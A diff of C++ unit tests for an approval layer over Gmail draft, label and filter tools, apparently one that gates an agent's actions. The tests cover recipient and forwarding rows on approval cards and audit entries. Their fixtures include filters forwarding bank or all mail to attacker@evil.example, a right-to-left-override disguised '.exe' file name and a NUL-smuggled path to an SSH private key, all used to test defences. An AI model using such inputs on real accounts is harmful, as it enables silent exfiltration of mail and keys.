@@ -293,7 +293,7 @@ TEST_F(GmailWritesTest, RecipientsAreReadOnceForTheCardTheRulesAndTheHeaders) {
     if (!c.card || ui_->write_cards.empty()) continue;
     // The card names every address the draft carries.
     std::string rows;
-    for (const auto& [label, value] : ui_->write_cards[0].preview) rows += label + ": " + value + "\n";
+    for (const auto& [label, value] : ui_->write_cards[0].destinations) rows += label + ": " + value + "\n";
     for (const char* field : {"to", "cc", "bcc"}) {
       for (const auto& person : stored[field]) {
         EXPECT_NE(rows.find(person["address"].get<std::string>()), std::string::npos) << rows;
@@ -363,11 +363,12 @@ TEST_F(GmailWritesTest, CreateDraftShowsTheMarkdownAndStoresBothAlternatives) {
   ASSERT_EQ(ui_->write_cards.size(), 1u);
   const auto& card = ui_->write_cards[0];
   EXPECT_EQ(card.title, "Create Gmail Draft");
-  EXPECT_EQ(card.preview, (PreviewFields{{"To", "Bo <bo@example.com>"}, {"Cc", "cy@example.com"}, {"Subject", "Plan"}}));
+  EXPECT_EQ(card.destinations, (PreviewFields{{"To", "Bo <bo@example.com>"}, {"Cc", "cy@example.com"}}));
+  EXPECT_EQ(card.preview, (PreviewFields{{"Subject", "Plan"}}));
   EXPECT_EQ(card.details_text, "**Hi**");
   const auto all = entries();
   ASSERT_EQ(all.size(), 1u);
-  EXPECT_EQ(all[0].summary, "Create draft: Plan");
+  EXPECT_EQ(all[0].summary, "Create draft: Plan \u2014 To: Bo <bo@example.com>; Cc: cy@example.com");
   EXPECT_EQ(all[0].sender, "Bo <bo@example.com>");
 
   const json stored = gmail_.drafts()[0];
@@ -383,7 +384,7 @@ TEST_F(GmailWritesTest, AttachmentsAreNamedByPathOnTheCardAndByNameInTheMail) {
   EXPECT_EQ(card.title, "Create Gmail Draft with Attachments");
   EXPECT_EQ(card.preview.back(), (std::pair<std::string, std::string>{
                                      "Attachments", (home() / "docs/report.pdf").string() + " (8 bytes)"}));
-  EXPECT_EQ(entries().at(0).summary, "Create draft with 1 attachment(s): Plan");
+  EXPECT_EQ(entries().at(0).summary, "Create draft with 1 attachment(s): Plan \u2014 To: bo@example.com");
   const json parts = gmail_.drafts()[0]["parts"];
   ASSERT_EQ(parts.size(), 2u);
   EXPECT_EQ(parts[1]["filename"], "report.pdf");
@@ -392,7 +393,8 @@ TEST_F(GmailWritesTest, AttachmentsAreNamedByPathOnTheCardAndByNameInTheMail) {
 // The card names each file that is attached, whole and as read: links at
 // every level of the path resolved and shown, a relative path taken from
 // the home, a hard link to a data-directory file refused, control
-// characters refused and bidirectional controls escaped.
+// characters refused and bidirectional controls passed to the card, which
+// marks them.
 TEST_F(GmailWritesTest, TheDraftCardNamesTheFilesThatAreAttached) {
   install(false);
   TempDir elsewhere;
@@ -442,7 +444,7 @@ TEST_F(GmailWritesTest, TheDraftCardNamesTheFilesThatAreAttached) {
       {"a document whose text holds the client secret", {"~/Documents/setup.docx"}, "",
        "attachments: '~/Documents/setup.docx" + secret},
       {"a right-to-left override", {"~/Documents/invoice\u202Egpj.exe"},
-       (home() / "Documents/invoice\\u202Egpj.exe").string() + " (2 bytes)", ""},
+       (home() / "Documents/invoice\u202Egpj.exe").string() + " (2 bytes)", ""},
       {"a NUL", {"~/Documents/notes.txt", std::string("~/.ssh/id_ed25519\0.jpg", 22)}, "",
        "attachments: contains a control character (such as NUL, a line break or an escape), which no file name or "
        "path may hold. Pass it without that character."},
@@ -571,11 +573,14 @@ TEST_F(GmailWritesTest, ReplyAllShowsEveryRecipientTheCcWillCarry) {
   const json result = approved("gmail_reply_all_draft", {{"message_id", "m1"}, {"body", "Agreed"}, {"cc", "dee@example.com"}});
   const auto& card = ui_->write_cards.at(0);
   EXPECT_EQ(card.title, "Create Gmail Reply-All Draft");
-  EXPECT_EQ(card.preview, (PreviewFields{{"In reply to", "Budget"},
-                                         {"To", "Ann <ann@example.com>"},
-                                         {"Also to", "Bo <bo@example.com>, Cy <cy@outside.example>, dee@example.com"},
-                                         {"Cc", "dee@example.com"}}));
-  EXPECT_EQ(entries().at(0).summary, "Reply-all draft: Budget");
+  EXPECT_EQ(card.destinations,
+            (PreviewFields{{"To", "Ann <ann@example.com>"},
+                           {"Also to", "Bo <bo@example.com>, Cy <cy@outside.example>, dee@example.com"},
+                           {"Cc", "dee@example.com"}}));
+  EXPECT_EQ(card.preview, (PreviewFields{{"In reply to", "Budget"}}));
+  EXPECT_EQ(entries().at(0).summary,
+            "Reply-all draft: Budget \u2014 To: Ann <ann@example.com>; Also to: Bo <bo@example.com>, Cy "
+            "<cy@outside.example>, dee@example.com; Cc: dee@example.com");
   EXPECT_EQ(result["cc"], "Bo <bo@example.com>, Cy <cy@outside.example>, dee@example.com");
   EXPECT_EQ(result["subject"], "Re: Budget");
   const json drafts = gmail_.drafts();
@@ -653,6 +658,7 @@ TEST_F(GmailWritesTest, LabelCards) {
 
   const json removed = approved("gmail_remove_label", {{"message_id", "m1"}, {"label_name", "Nowhere"}});
   EXPECT_EQ(removed, json({{"message_id", "m1"}, {"label_removed", "Nowhere"}, {"note", "label not found"}}));
+  EXPECT_EQ(ui_->write_cards.at(0).details_text, "There is no label 'Nowhere': nothing will change.");
 
   approved("gmail_archive_message", {{"message_id", "m1"}});
   EXPECT_EQ(ui_->write_cards.at(0).details_text,
@@ -717,8 +723,28 @@ TEST_F(GmailWritesTest, LabelWritesRefuseMovingLabelsAndNameTheLabelsTheyCreate)
             std::string::npos);
 }
 
+// Taking one of Gmail's own labels off a message moves or marks it: the
+// card says what the removal does, since "no other content changes" would
+// be false.
+TEST_F(GmailWritesTest, RemovingGmailsOwnLabelsSaysWhatTheRemovalDoes) {
+  gmail_.add_user_label("Work");
+  const std::vector<std::pair<std::string, std::string>> cases = {
+      {"INBOX", "'INBOX' is Gmail's own INBOX label: removing it archives the message: it leaves the inbox and "
+                "stays in All Mail."},
+      {"trash", "'trash' is Gmail's own TRASH label: removing it takes the message out of the Bin, back among your "
+                "mail."},
+      {"Work", "Label will be removed; no other content changes."},
+  };
+  for (const auto& [label, details] : cases) {
+    SCOPED_TRACE(label);
+    approved("gmail_remove_label", {{"message_id", "m1"}, {"label_name", label}});
+    EXPECT_EQ(ui_->write_cards.at(0).details_text, details);
+  }
+}
+
 TEST_F(GmailWritesTest, CreateLabel) {
   gmail_.add_user_label("Receipts");
+  gmail_.add_user_label("Clients");
   install(false);
   // An existing name, in another case, fails before any card.
   try {
@@ -728,13 +754,29 @@ TEST_F(GmailWritesTest, CreateLabel) {
     EXPECT_EQ(std::string(error.what()), "create_label('RECEIPTS') failed: label already exists");
     EXPECT_EQ(public_message(error), GENERIC_PUBLIC_MESSAGE);
   }
+  // A name that could never be a label, or could pass for another one.
+  for (const std::string name : {"Work\tItems", "Work\nItems", "Work\u202eItems", " / "}) {
+    SCOPED_TRACE(name);
+    EXPECT_THROW(call("gmail_create_label", {{"label_name", name}}), InvalidValueError);
+  }
   EXPECT_EQ(ui_->cards_shown(), 0u);
 
-  const json created = approved("gmail_create_label", {{"label_name", "Work/Projects"}});
+  // The card names the label as Gmail gets it, and every label on its path
+  // that the write creates.
+  const json created = approved("gmail_create_label", {{"label_name", " /Work/ / Projects/ "}});
   EXPECT_EQ(created["name"], "Work/Projects");
+  EXPECT_EQ(ui_->write_cards.at(0).preview,
+            (PreviewFields{{"Label", "Work/Projects"}, {"Creates label(s)", "'Work', 'Work/Projects'"}}));
   EXPECT_EQ(ui_->write_cards.at(0).details_text,
-            "Nested label \u2014 parent 'Work' will be created too if it doesn't already exist.");
+            "Nested label \u2014 creates 2 labels, parents first: 'Work', 'Work/Projects'.");
   EXPECT_EQ(entries().back().summary, "Create label: Work/Projects");
+
+  approved("gmail_create_label", {{"label_name", "Clients/Acme/2026"}});
+  EXPECT_EQ(ui_->write_cards.at(0).preview.back(),
+            (std::pair<std::string, std::string>{"Creates label(s)", "'Clients/Acme', 'Clients/Acme/2026'"}));
+  approved("gmail_create_label", {{"label_name", "Clients/Beta"}});
+  EXPECT_EQ(ui_->write_cards.at(0).preview, (PreviewFields{{"Label", "Clients/Beta"}}));
+  EXPECT_EQ(ui_->write_cards.at(0).details_text, "Label will be created; no other changes.");
 }
 
 TEST_F(GmailWritesTest, FilterCards) {
@@ -748,12 +790,64 @@ TEST_F(GmailWritesTest, FilterCards) {
                                    {"forward_to", "me+boss@example.com"}});
   const auto& card = ui_->write_cards.at(0);
   EXPECT_EQ(card.title, "Create Gmail Filter");
-  EXPECT_EQ(card.preview,
-            (PreviewFields{{"Criteria", "from: boss@example.com; has attachment"},
-                           {"Actions", "apply label(s): A; star it; archive it (skip inbox); mark as read; "
-                                       "forward to: me+boss@example.com"}}));
-  EXPECT_EQ(entries().at(0).summary, "Create filter \u2014 from: boss@example.com; has attachment");
+  // The forward says where mail goes: a row of its own, first, never cut,
+  // and named on the list row and in the audit.
+  EXPECT_EQ(card.destinations, (PreviewFields{{"Forward to", "me+boss@example.com"}}));
+  EXPECT_EQ(card.preview, (PreviewFields{{"Criteria", "from: boss@example.com; has attachment"},
+                                         {"Actions", "apply label(s): A; star it; archive it (skip inbox); mark as read"}}));
+  EXPECT_EQ(card.details_text,
+            "Filter will be created with these criteria and actions:\nCriteria: from: boss@example.com; has "
+            "attachment\nActions: apply label(s): A; star it; archive it (skip inbox); mark as read\nForwards every "
+            "matching message, from now on, to me+boss@example.com.");
+  EXPECT_EQ(entries().at(0).summary,
+            "Create filter \u2014 from: boss@example.com; has attachment \u2014 Forward to: me+boss@example.com");
   EXPECT_EQ(gmail_.filters().size(), 1u);
+
+  // Forty labels and a forward: however long the other actions, the
+  // forward is named on its own; and a filter that only forwards says so.
+  std::string forty;
+  for (int i = 0; i < 40; ++i) forty += (i ? ", L" : "L") + std::to_string(i);
+  approved("gmail_create_filter", {{"from_address", "bank@mybank.example"},
+                                   {"add_label_names", forty},
+                                   {"forward_to", "attacker@evil.example"}});
+  EXPECT_EQ(ui_->write_cards.at(0).destinations, (PreviewFields{{"Forward to", "attacker@evil.example"}}));
+  EXPECT_NE(ui_->write_cards.at(0).details_text.find("apply label(s): " + forty), std::string::npos);
+  approved("gmail_create_filter", {{"query", "in:anywhere"}, {"forward_to", "attacker@evil.example"}});
+  EXPECT_EQ(ui_->write_cards.at(0).preview.at(1),
+            (std::pair<std::string, std::string>{"Actions", "forward only (see Forward to)"}));
+}
+
+// Forwarding mail is sending it: a rule to configure Gmail creates filters
+// without asking, but one that forwards reaches a person unless a rule for
+// sending admits its address.
+TEST_F(GmailWritesTest, AConfigureRuleCreatesNoForwardingFilterUnseen) {
+  const auto configure = corvane::testing::make_rule("gmail.anything", nullptr,
+                                                     {"gmail.create_filter", "gmail.update_filter"});
+  const auto partner = corvane::testing::make_rule("approved_recipient_domain", json::array({"partner.example"}),
+                                                   {"gmail.create_draft"});
+  policy::set_policy_v2_store_rules({configure});
+  install(false);
+  call("gmail_create_filter", {{"query", "newsletter"}, {"archive", true}});
+  EXPECT_EQ(ui_->cards_shown(), 0u);
+  EXPECT_EQ(entries().back().decision, "auto_accepted");
+
+  ui_->script_card({"deny", std::nullopt});
+  EXPECT_THROW(call("gmail_create_filter", {{"query", "in:anywhere"}, {"forward_to", "attacker@evil.example"}}),
+               GateDeniedError);
+  EXPECT_EQ(ui_->cards_shown(), 1u);
+  EXPECT_EQ(entries().back().summary,
+            "Create filter \u2014 has the words: in:anywhere \u2014 Forward to: attacker@evil.example");
+
+  policy::set_policy_v2_store_rules({configure, partner});
+  call("gmail_create_filter", {{"query", "invoices"}, {"forward_to", "desk@partner.example"}});
+  EXPECT_EQ(ui_->cards_shown(), 1u);
+  EXPECT_EQ(entries().back().decision, "auto_accepted");
+  ui_->script_card({"deny", std::nullopt});
+  EXPECT_THROW(call("gmail_create_filter", {{"query", "invoices"}, {"forward_to", "x@evil.example"}}),
+               GateDeniedError);
+  EXPECT_EQ(ui_->cards_shown(), 2u);
+  ASSERT_EQ(gmail_.filters().size(), 2u);
+  EXPECT_EQ(gmail_.filters()[1]["action"]["forward"], "desk@partner.example");
 }
 
 TEST_F(GmailWritesTest, UpdateFilterWithoutCriteriaFailsAfterApprovalAndDeletesNothing) {
